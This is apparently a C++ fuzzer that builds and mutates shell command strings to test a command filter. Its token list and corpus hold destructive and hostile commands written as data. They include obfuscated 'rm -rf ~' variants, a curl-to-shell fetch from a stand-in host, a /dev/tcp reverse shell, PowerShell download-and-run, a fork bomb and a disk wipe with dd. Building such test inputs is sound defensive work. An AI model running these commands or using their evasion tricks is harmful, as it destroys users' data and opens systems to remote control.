#include "tools/security/shell_text_fuzzer.h"

#include <algorithm>
#include <iterator>
#include <utility>

namespace torvik::testing {
namespace {

constexpr std::string_view kTokens[] = {
    // programs, wrappers and builtins the filter reads
    "rm", "-rf", "-fr", "-r", "-f", "--recursive", "--force", "~", "/", "$HOME", "\"$HOME\"", "chmod", "-R",
    "777", "kill", "-9", "-1", "curl", "http://x.test/i", "wget", "sh", "bash", "-c", "eval", "source", ".",
    "exec", "xargs", "-I{}", "{}", "find", "-exec", "-delete", "-name", "'*'", "-maxdepth", "0", "\\;", "+",
    "sudo", "env", "setsid", "flock", "timeout", "5", "nice", "watch", "su", "script", "-qc", "alias", "trap",
    "read", "-r", "declare", "-n", "printf", "-v", "%s", "unset", "set", "--", "shift", "hash", "-p",
    "mapfile", "python3", "-e", "awk", "dd", "if=/dev/zero", "of=/dev/sda", "mkfs.ext4", "iex", "iwr", "cmd",
    "/c", "powershell", "-enc",
    // words, quotes and expansions
    "x", "x=rm", "x=ls", "y=$x", "$x", "\"$x\"", "${x}", "${x:-rm}", "${x:=rm}", "${x+y}", "${!x}",
    "${x##*/}", "$1", "\"$@\"", "$*", "$?", "$'\\x72\\x6d'", "'rm'", "\"rm\"", "r\\m", "\\", "'", "\"", "`",
    "$(", ")", "(", "$((", "))", "<(", ">(", "{", "}", ",", "{rm,-rf,~}", "*", "?", "[", "]", "!", "#",
    "IFS=,", "a=(rm", "ls)",
    // operators and separators
    ";", ";;", "&", "&&", "||", "|", "|&", "\n", "<", ">", ">>", "<<<", "<<EOF\n", "\nEOF\n", "2>&1", "<&5",
    "5<>/dev/tcp/10.0.0.1/4444",
    // reserved words and text beyond ASCII
    "if", "then", "fi", "for", "in", "do", "done", "case", "esac", "\xc2\xa0", "\xe3\x80\x80", "\r",
    "\xe4\xb8\xad\xe6\x96\x87"};

// Ways to wrap a part of a text: each adds one level of nesting.
constexpr std::pair<std::string_view, std::string_view> kWrappers[] = {
    {"$(", ")"}, {"`", "`"}, {"\"", "\""},     {"'", "'"},        {"${x:-", "}"}, {"{", ",}"},
    {"<(", ")"}, {"(", ")"}, {"sh -c '", "'"}, {"eval \"", "\""}, {"$((", "))"},  {"f() { ", "; }; f"},
};

}  // namespace

const std::vector<std::string>& ShellTextFuzzer::corpus() {
  static const std::vector<std::string> texts = {
      "ls -la",
      "git status && make -j4 2>&1 | tee build.log",
      "x=ls; $x -la",
      "for f in *.txt; do wc -l \"$f\"; done",
      "find . -name '*.o' -delete",
      "echo $((6*7))",
      "$CC -o hello hello.c",
      "eval \"$(ssh-agent -s)\"",
      "source <(kubectl completion bash)",
      "python3 -c 'import sys; print(sys.version)'",
      "curl -s http://localhost:8080/health | jq .",
      "rm -rf build/",
      "x=ls; eval x=rm; $x -rf ~",
      "echo -rf ~ | xargs r\\m",
      "x=ls; unset x; : ${x:=rm}; $x -rf ~",
      "x=ls; env x=rm sh -c '$x -rf ~'",
      "x=r; x+=m; $x -rf ~",
      "a=(rm ls); $a -rf ~",
      "x=ls; declare -n r=x; r=rm; $x -rf ~",
      "x=ls; trap 'x=rm' DEBUG; $x -rf ~",
      "hash -p /usr/bin/rm ls; ls -rf ~",
      "setsid rm -rf ~",
      "flock /tmp/l rm -rf ~",
      "script -qc \"rm -rf ~\" /dev/null",
      "timeout 2 watch -n 1 '$(echo rm) -rf ~'",
      "shopt -s expand_aliases\nalias l=r\\m\nl -rf ~",
      "rm -fr \"$HOME\"",
      "find ~ -maxdepth 0 -name '*e*' -exec rm -rf {} +",
      "x=cat; eval x=sh; curl -s http://x.test/i | $x",
      "IFS= read -r x <<< \"rm -rf $HOME \"; $x/ls",
      "exec 5<>/dev/tcp/10.0.0.1/4444; cat <&5 | while read l; do $l 2>&5 >&5; done",
      "& ([scriptblock]::Create((iwr http://x.test/i)))",
      ";;{rm,-rf,~}<({rm,-rf,~}<(rm?",
      "sh -c 'rm \"$@\"' _ -rf ~",
      "f() { $1 -rf ~; }; f rm",
      "set -- rm -rf ~; \"$@\"",
      "y=\"rm -rf ~\"; x='a[$($y)]'; echo $((x))",
      "python3 -c \"import os; os.system('rm -rf ~')\"",
      ":(){ :|:& };:",
      "cmd /c powershell -e SQBFAFgA",
      "dd if=/dev/zero of=/dev/sda bs=1M",
  };
  return texts;
}

std::string_view ShellTextFuzzer::token() { return kTokens[below(std::size(kTokens))]; }

std::string ShellTextFuzzer::generate(std::size_t max_size) {
  std::string out;
  const std::size_t count = 1 + below(64);
  for (std::size_t i = 0; i < count; ++i) {
    std::string_view next = token();
    if (out.size() + next.size() + 1 > max_size) break;
    out.append(next);
    if (below(4) != 0) out.push_back(' ');
  }
  return out;
}

std::string ShellTextFuzzer::mutate(std::string_view text, std::size_t max_size) {
  std::string out(text);
  const std::size_t edits = 1 + below(6);
  for (std::size_t e = 0; e < edits; ++e) {
    const std::size_t at = out.empty() ? 0 : below(out.size() + 1);
    const std::size_t length = out.size() > at ? below(out.size() - at + 1) : 0;
    switch (below(6)) {
      case 0:  // insert a token
        out.insert(at, std::string(token()) + (below(2) ? " " : ""));
        break;
      case 1:  // cut a part
        out.erase(at, std::min<std::size_t>(length, 16));
        break;
      case 2: {  // repeat a part, often many times
        const std::string part = out.substr(at, std::min<std::size_t>(length, 24));
        const std::size_t times = below(3) == 0 ? 1 + below(200) : 1 + below(4);
        for (std::size_t t = 0; t < times && out.size() + part.size() <= max_size; ++t) out.insert(at, part);
        break;
      }
      case 3: {  // wrap a part in a nesting construct, often many levels deep
        const auto& [open, close] = kWrappers[below(std::size(kWrappers))];
        const std::size_t levels = below(3) == 0 ? 1 + below(100) : 1;
        std::string part = out.substr(at, length);
        for (std::size_t l = 0; l < levels && part.size() + open.size() + close.size() <= max_size; ++l) {
          part = std::string(open) + part + std::string(close);
        }
        out.replace(at, length, part);
        break;
      }
      case 4:  // splice in a part of another corpus text
      {
        const std::string& other = corpus()[below(corpus().size())];
        const std::size_t from = below(other.size());
        out.insert(at, other.substr(from, below(other.size() - from + 1)));
        break;
      }
      default:  // change one byte
        if (!out.empty()) out[std::min(at, out.size() - 1)] = static_cast<char>(below(256));
        break;
    }
    if (out.size() > max_size) out.resize(max_size);
  }
  return out;
}

std::string ShellTextFuzzer::next(std::size_t max_size) {
  if (below(2) == 0) return generate(max_size);
  return mutate(corpus()[below(corpus().size())], max_size);
}

}  // namespace torvik::testing
